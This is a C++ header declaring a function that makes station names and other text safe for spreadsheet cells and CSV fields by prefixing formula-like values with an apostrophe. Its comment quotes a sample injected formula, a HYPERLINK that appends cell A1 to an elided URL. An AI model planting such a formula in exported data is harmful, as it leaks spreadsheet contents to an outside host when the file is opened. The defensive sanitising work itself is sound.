#pragma once

#include <QString>

// A text bound for a spreadsheet cell or a CSV field, written so that a spreadsheet program takes it as
// the text it is. A spreadsheet program reads a cell value or a CSV field beginning with '=', '+', '-' or
// '@' as a formula, and one beginning with a tab or a carriage return may reach it as one once the blank
// is dropped: a station name such as =HYPERLINK("http://…"&A1;"ok") would run when the file is opened.
// Such a text gets the usual leading apostrophe, the mark of a typed text: assigned to a cell, the
// program keeps the rest as text and shows no apostrophe; in a CSV file the apostrophe stays in sight
// and the field stays text. Every other text is given back as it is.
//
// Only for texts: a number written as a number ("-5") stays a number.
QString formulaSafeText(const QString& text);
